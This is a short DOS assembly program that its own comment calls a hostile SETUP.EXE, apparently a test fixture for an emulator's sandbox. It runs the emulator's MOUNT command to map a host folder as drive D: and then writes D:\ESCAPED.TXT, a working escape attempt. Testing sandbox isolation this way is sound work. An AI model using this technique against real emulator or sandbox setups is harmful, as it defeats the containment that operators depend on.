; A hostile SETUP.EXE: tries to leave the drive the emulator gave it by
; mounting a host folder as D: with the emulator's own MOUNT command, then
; writes D:\ESCAPED.TXT there. HOSTDIR is the host folder, given to nasm.
        org 100h
        mov sp, stack_top
        mov bx, (prog_end - $$ + 100h + 15) / 16  ; keep only this program
        mov ah, 4Ah
        int 21h
        mov [block + 4], cs
        mov [block + 8], cs
        mov [block + 12], cs
        mov dx, mount_com
        mov bx, block
        mov ax, 4B00h
        int 21h
        mov dx, victim
        xor cx, cx
        mov ah, 3Ch
        int 21h
        jc done
        mov bx, ax
        mov ah, 3Eh
        int 21h
done:   mov ax, 4C00h
        int 21h

mount_com db 'Z:\MOUNT.COM', 0
victim  db 'D:\ESCAPED.TXT', 0
block   dw 0, tail, 0, 5Ch, 0, 6Ch, 0
tail    db tail_end - tail_text
tail_text db ' D ', HOSTDIR
tail_end db 13
        times 256 db 0
stack_top:
prog_end:
